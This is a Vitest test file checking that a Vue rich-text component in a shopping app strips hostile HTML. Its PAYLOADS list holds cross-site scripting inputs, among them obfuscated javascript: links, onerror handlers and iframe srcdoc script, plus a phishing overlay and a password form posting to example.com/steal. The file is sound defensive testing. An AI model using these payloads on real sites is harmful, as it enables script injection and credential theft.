// @vitest-environment jsdom
// DOMPurify needs a complete DOM; happy-dom mis-walks the tree it cleans, so this file runs in jsdom.
import { beforeEach, describe, expect, it, vi } from 'vitest'
import { mount } from '@vue/test-utils'
import FuRichText, { formatRichText } from '@/components/fuRichText.vue'
import { detailMarkup } from '@/pages/view/goods/goodsdetail/goods-detail/detail'
import { openOutsideLink } from '@/platform/links'
import { previewImage } from '@/platform/media'

// Taps in the view end in these two calls; as mocks they record the link or the pictures and open
// nothing.
vi.mock('@/platform/links', () => ({ openOutsideLink: vi.fn() }))
vi.mock('@/platform/media', () => ({ previewImage: vi.fn() }))

/**
 * The origin of the test page plays this server, so root-relative addresses in the markup are
 * expected to resolve to it.
 */
const HERE = location.origin
const DETAIL_PICTURE = `${HERE}/uploads/images/detail.png`

/** How each view hands its HTML to the rich-text view. */
const VIEWS = [
  // Goods detail and group-buy detail: the detail pictures, then the body, formatted.
  { view: 'goods and group-buy detail', props: (html: string) => ({ html: formatRichText(detailMarkup([DETAIL_PICTURE], html)) }) },
  { view: 'notice detail', props: (html: string) => ({ html }) },
  { view: 'agreement', props: (html: string) => ({ html: formatRichText(html), preview: false }) },
  { view: 'withdrawal rules and messages', props: (html: string) => ({ html, preview: false }) },
]

/**
 * The link covers the screen through its inline style alone, so without the style it is ordinary
 * text. The picture would tell another site that the page was opened.
 */
const OVERLAY =
  '<a href="https://example.com/" style="position:fixed;inset:0;z-index:9999;background:#fff">账号异常，点此验证</a>' + '<img src="https://example.com/t.gif">'

/** Markup that tries to take over the page, run script or reach another site, and the text that stays. */
const PAYLOADS = [
  { name: 'a page-covering outside link with a tracking picture', html: OVERLAY, text: '账号异常，点此验证' },
  { name: 'an onerror handler', html: '<img src="/uploads/a.png" onerror="window.hacked = 1"><p onclick="window.hacked = 1">点我</p>', text: '点我' },
  { name: 'a javascript: link', html: '<a href="javascript:window.hacked = 1">看看</a>', text: '看看' },
  {
    name: 'an obfuscated javascript: link',
    html: '<a href="&#x4A;aVa&#x53;cRiPt&colon;window.hacked=1">看看</a><a href=" JaVa&#9;ScRiPt:window.hacked=1">再看</a>',
    text: '看看再看',
  },
  { name: 'a data: link', html: '<a href="data:text/html,<script>parent.hacked=1</script>">打开</a>', text: '打开' },
  { name: 'a style element', html: '<style>body{display:none}*{background:url(https://example.com/s.gif)}</style><p>规则</p>', text: '规则' },
  { name: 'a script element', html: '<p>规则</p><script>window.hacked = 1</script>', text: '规则' },
  { name: 'a form', html: '<form action="https://example.com/steal"><input name="pwd" placeholder="密码"><button>提交</button></form>', text: '提交' },
  {
    name: 'an iframe',
    html: '<iframe src="https://example.com/"></iframe><iframe srcdoc="<script>parent.hacked=1</script>"></iframe><p>详情</p>',
    text: '详情',
  },
  { name: 'a script inside svg', html: '<svg><script>window.hacked = 1</script><image href="https://example.com/t.gif"/></svg><p>详情</p>', text: '详情' },
  {
    name: 'an outside picture',
    html: '<img src="https://example.com/t.gif"><img src="//example.com/t.gif"><img src="\\\\example.com/t.gif"><p>详情</p>',
    text: '详情',
  },
  {
    name: 'a picture of another folder of this server',
    html: `<img src="${HERE}/api/v1/logout"><img src="/uploads/../api/v1/x"><img src="/uploads/%2e%2e/api/v1/x"><p>详情</p>`,
    text: '详情',
  },
  {
    name: 'a srcset',
    html: '<img src="/uploads/a.png" srcset="https://example.com/t.gif 2x"><picture><source srcset="https://example.com/t.gif"><img src="/uploads/b.png"></picture>',
  },
  {
    name: 'a CSS url() in a style attribute',
    html: '<p style="background:url(https://example.com/t.gif)">详情</p><table background="https://example.com/t.gif"><tr><td>表</td></tr></table>',
    text: '详情表',
  },
  { name: 'a base element', html: '<base href="https://example.com/"><img src="/uploads/a.png"><a href="/x">链接</a>', text: '链接' },
  {
    name: 'a meta refresh',
    html: '<meta http-equiv="refresh" content="0;url=https://example.com/"><link rel="stylesheet" href="https://example.com/s.css"><p>详情</p>',
    text: '详情',
  },
  {
    name: 'classes and ids that pick up app styles',
    html: '<div class="van-overlay" id="app" name="USER_INFO"><p class="detail__bar">详情</p></div>',
    text: '详情',
  },
  {
    name: 'objects and media',
    html: '<object data="https://example.com/x"></object><embed src="https://example.com/x"><video poster="https://example.com/t.gif" src="https://example.com/v.mp4"></video><audio src="https://example.com/a.mp3"></audio><p>详情</p>',
    text: '详情',
  },
]

/**
 * Elements that must be gone altogether. picture and source are among them although img is
 * allowed, because a source brings a srcset of its own.
 */
const DANGEROUS =
  'style, script, form, input, button, textarea, select, iframe, frame, svg, math, object, embed, video, audio, source, picture, base, meta, link'

/** Everything a cleaned view may hold: no styling or scripting attribute, this server's pictures, http(s) links. */
function expectHarmless(root: Element) {
  expect(root.querySelectorAll(DANGEROUS)).toHaveLength(0)
  for (const element of Array.from(root.querySelectorAll('*'))) {
    const names = element.getAttributeNames()
    // Bans every name beginning with "on" and the listed names as whole words, so alt, title and
    // colspan pass. The element's markup is the failure message, which shows what was left over.
    expect(
      names.filter((name) => /^on|^(style|class|id|name|srcset|background|poster|action|formaction)$/i.test(name)),
      element.outerHTML,
    ).toEqual([])
  }
  for (const img of Array.from(root.querySelectorAll('img'))) {
    // An img without src would make the next line throw, so a picture that loses its address has
    // to be removed as a whole.
    const src = img.getAttribute('src')!
    // An inline picture asks no server for anything, so the origin and folder rules do not apply
    // to it.
    if (src.startsWith('data:image/')) continue
    // Without a base, URL throws on a relative address, so this also demands absolute addresses:
    // /uploads/a.png must have become the origin plus that path.
    const url = new URL(src)
    expect(url.origin).toBe(HERE)
    // URL has resolved dot segments by now, %2e%2e included, so /uploads/../api/v1/x reads
    // /api/v1/x here and fails, although its text begins with an allowed folder.
    expect(url.pathname).toMatch(/^\/(uploads|static)\//)
  }
  for (const link of Array.from(root.querySelectorAll('a'))) {
    // A link left without an href fails here too, because URL cannot parse the missing value.
    expect(new URL(link.getAttribute('href')!).protocol).toMatch(/^https?:$/)
    expect(link.getAttribute('target')).toBe('_blank')
    // With these values the opened page gets no handle on the app's window and no referrer.
    expect(link.getAttribute('rel')).toBe('noopener noreferrer')
  }
  // Searches the markup as a whole, which also catches traces in attributes the checks above do
  // not name.
  expect(root.innerHTML).not.toMatch(/javascript:|example\.com\/t\.gif|url\(/i)
  // The scripts in the payloads set hacked on this window, directly or as the parent of a frame.
  // Nothing resets it, so one script that ran would fail the later cases as well.
  expect((window as unknown as { hacked?: number }).hacked).toBeUndefined()
}

// The mocks last for the whole run, and the preview test counts calls exactly, so earlier taps
// must not add up.
beforeEach(() => {
  vi.mocked(openOutsideLink).mockClear()
  vi.mocked(previewImage).mockClear()
})

describe('rich-text view', () => {
  // Every payload goes through every view. Some views pass their HTML in raw, without
  // formatRichText, so the component has to do the cleaning itself.
  describe.each(VIEWS)('as the $view shows it', ({ props }) => {
    it.each(PAYLOADS)('renders $name harmlessly', async ({ html, text }) => {
      const wrapper = mount(FuRichText, { props: props(html) })
      // A handler or script may run only after mount has returned; one timer turn lets it set its
      // flag before the check.
      await new Promise((resolve) => setTimeout(resolve, 0))
      expectHarmless(wrapper.element)
      // Cleaning must not cost the reader the text. White space is dropped first because removed
      // elements can leave gaps.
      if (text) expect(wrapper.text().replace(/\s+/g, '')).toContain(text)
    })
  })

  it('keeps the overlay link as an ordinary outside link and drops its tracking picture', () => {
    const wrapper = mount(FuRichText, { props: { html: OVERLAY } })
    const link = wrapper.get('a')
    // The whole attribute set is compared, so this fails as soon as the style or anything else
    // survives beside the three.
    expect(link.attributes()).toEqual({ href: 'https://example.com/', target: '_blank', rel: 'noopener noreferrer' })
    expect(wrapper.findAll('img')).toHaveLength(0)
  })

  it('turns a link that is not http(s) into its text', () => {
    const wrapper = mount(FuRichText, {
      props: { html: '<p>请<a href="javascript:void(0)">点这里</a>查看</p><a>无地址</a><a href="mailto:a@example.com">写信</a>' },
    })
    expect(wrapper.findAll('a')).toHaveLength(0)
    // A script address, a missing address and a mail address all lose the link but keep their
    // words in place, so the sentence still reads as one.
    expect(wrapper.text()).toBe('请点这里查看无地址写信')
  })

  it('keeps the markup of goods details, notices and agreements', () => {
    const html =
      '<h3>协议</h3><p><b>北美白橡木</b>，<strong>E0</strong><em>环保</em></p><ul><li>一</li></ul>' +
      '<table><tr><th colspan="2">尺寸</th></tr><tr><td>600</td><td>800</td></tr></table>' +
      '<img src="/uploads/images/a.png" alt="细节"><img src="/static/logo.png"><img src="data:image/png;base64,iVBORw0KGgo=">' +
      '<a href="https://shop.example.com/rules?a=1" title="规则">规则</a>'
    // Formatting runs first, as in the goods and agreement views, so the markup has to survive
    // both steps.
    const wrapper = mount(FuRichText, { props: { html: formatRichText(html) } })
    expect(wrapper.get('h3').text()).toBe('协议')
    expect(wrapper.get('b').text()).toBe('北美白橡木')
    expect(wrapper.get('th').attributes('colspan')).toBe('2')
    // The two server pictures become absolute, while the inline one passes through unchanged.
    expect(wrapper.findAll('img').map((img) => img.attributes('src'))).toEqual([
      `${HERE}/uploads/images/a.png`,
      `${HERE}/static/logo.png`,
      'data:image/png;base64,iVBORw0KGgo=',
    ])
    expect(wrapper.get('img').attributes('alt')).toBe('细节')
    expect(wrapper.get('a').attributes('href')).toBe('https://shop.example.com/rules?a=1')
  })

  it('opens a tapped link outside the app instead of following it', async () => {
    const wrapper = mount(FuRichText, { props: { html: '<p><a href="https://example.com/a"><b>链接</b></a></p>' } })
    // The event has to bubble to reach a handler above the tapped element, and be cancelable for
    // defaultPrevented to become true.
    const event = new MouseEvent('click', { bubbles: true, cancelable: true })
    // The tap lands on the b inside the link, so the link has to be found among the target's
    // ancestors and not in the target itself.
    wrapper.get('b').element.dispatchEvent(event)
    expect(event.defaultPrevented).toBe(true)
    expect(openOutsideLink).toHaveBeenCalledWith('https://example.com/a')
    expect(previewImage).not.toHaveBeenCalled()
  })

  it('previews all pictures from the tapped one, unless the view turns preview off', async () => {
    const html = '<img src="/uploads/a.png"><img src="/uploads/b.png">'
    const wrapper = mount(FuRichText, { props: { html } })
    await wrapper.findAll('img')[1]!.trigger('click')
    // The list holds both pictures in document order, and current is the tapped second one, so the
    // preview opens there and not at the start.
    expect(previewImage).toHaveBeenCalledWith({ urls: [`${HERE}/uploads/a.png`, `${HERE}/uploads/b.png`], current: `${HERE}/uploads/b.png` })
    const quiet = mount(FuRichText, { props: { html, preview: false } })
    await quiet.get('img').trigger('click')
    // Still 1 from the first view's tap, so the tap in the second view added no call.
    expect(previewImage).toHaveBeenCalledTimes(1)
  })

  it('formats plain text with its line breaks and frees pictures of fixed sizes', () => {
    // Text without tags is treated as plain: the line break becomes a br, and the "<" before 3
    // starts no tag and is escaped.
    expect(formatRichText('第一行\n第二行 <3')).toBe('第一行<br>第二行 &lt;3')
    const html = formatRichText('<img src="/uploads/a.png" width="900" height="600">')
    // Both sizes are gone, so a picture marked 900 wide is no longer held to that width on a
    // narrow screen.
    expect(html).toBe(`<img src="${HERE}/uploads/a.png">`)
  })
})
